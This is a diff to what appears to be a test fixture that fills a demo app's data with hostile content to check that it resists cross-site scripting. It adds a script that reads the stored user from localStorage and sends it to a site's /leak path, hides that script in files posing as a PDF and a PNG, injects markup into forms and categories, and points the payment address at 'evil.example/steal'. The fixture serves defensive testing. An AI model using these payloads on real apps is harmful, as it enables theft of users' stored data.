@@ -10,6 +10,36 @@ export const HOSTILE_MARKUP =
 export const SCRIPT_ADDRESS = 'javascript:window.__pwned=1';
 export const FOREIGN_ADDRESS = '//evil.example/steal';
 
+/** Where a script that ran would report the stored user it read. */
+export const LEAK_PATH = '/leak';
+
+/**
+ * A script that sets the flag on its own window and on the app's (through
+ * `window.opener`), then sends the stored user to this site at LEAK_PATH.
+ */
+function leakScript(site: string): string {
+  return (
+    'window.__pwned=1;' +
+    'try{window.opener.__pwned=1}catch(e){}' +
+    "var u=localStorage.getItem('CapacitorStorage.user');" +
+    `new Image().src='${site}${LEAK_PATH}?user='+encodeURIComponent(u)`
+  );
+}
+
+/** Documents whose content is not what their names say: each runs `leakScript` where it can. */
+export const HOSTILE_DOCUMENTS: Record<string, { type: string; body: (site: string) => string }> = {
+  '/docs/hostile-report.pdf': {
+    type: 'text/html; charset=utf-8',
+    body: (site) => `<!doctype html><title>Report</title><script>${leakScript(site)}</script>`,
+  },
+  '/images/hostile-crest.png': {
+    type: 'image/svg+xml',
+    body: (site) =>
+      '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10">' +
+      `<script>${leakScript(site)}</script></svg>`,
+  },
+};
+
 const hostile = (text: unknown): string => `${HOSTILE_MARKUP}${String(text ?? '')}`;
 
 /** Icons whose addresses a tap must refuse; named so a test can find them. */
@@ -31,6 +61,8 @@ function hostileIcons(): JsonObject[] {
     icon('Link', 'Foreign Link', FOREIGN_ADDRESS, 'browser'),
     icon('Module', 'Script Module', SCRIPT_ADDRESS, 'page'),
     icon('SideNav', 'Script Group', child, 'page'),
+    icon('Link', 'Script Document', '/docs/hostile-report.pdf', 'browser'),
+    icon('Link', 'Script Picture', '/images/hostile-crest.png', 'browser'),
   ];
 }
 
@@ -90,10 +122,13 @@ function hostileChatFiles(ctx: DemoContext): void {
 /**
  * Swaps every server text the app shows as markup, or follows as an address,
  * for one carrying scripts: posts, news and events, alert history, chat
- * messages, school and directory names, icons and slides. Undone by reset.
+ * messages, school and directory names, icons and slides, forms and their
+ * payment address, composer categories; and serves the hostile documents,
+ * which the added icons link to. Undone by reset.
  */
 export function makeHostile(ctx: DemoContext): void {
   const { data } = ctx;
+  ctx.hostile = true;
   for (const post of data.posts.posts) {
     post['content'] = hostile(post['content']);
     post['attachments'] = [{ url: SCRIPT_ADDRESS, image_url: SCRIPT_ADDRESS }];
@@ -117,6 +152,24 @@ export function makeHostile(ctx: DemoContext): void {
     school['description'] = hostile(school['description']);
   }
   for (const site of data.directory) site['title'] = hostile(site['title']);
+  for (const form of data.forms.forms) {
+    const settings = (form['form_settings'] as JsonObject)['DATA'] as JsonObject;
+    settings['Title'] = hostile(settings['Title']);
+    settings['SubmitText'] = hostile(settings['SubmitText']);
+    for (const entry of [
+      ...(form['form_questions'] as JsonObject[]),
+      ...(form['form_options'] as JsonObject[]),
+    ]) {
+      entry['Title'] = hostile(entry['Title']);
+      if ('Description' in entry) entry['Description'] = hostile(entry['Description']);
+    }
+  }
+  data.forms.payPath = FOREIGN_ADDRESS;
+  for (const lists of [data.composer.news, data.composer.cal, data.composer.fallback]) {
+    for (const list of Object.values(lists)) {
+      for (const category of list) category['title'] = hostile(category['title']);
+    }
+  }
   for (const list of Object.values(data.icons.icons)) list.push(...hostileIcons());
   data.icons.sideNav.push(...hostileIcons());
   for (const slides of Object.values(data.icons.slides)) {
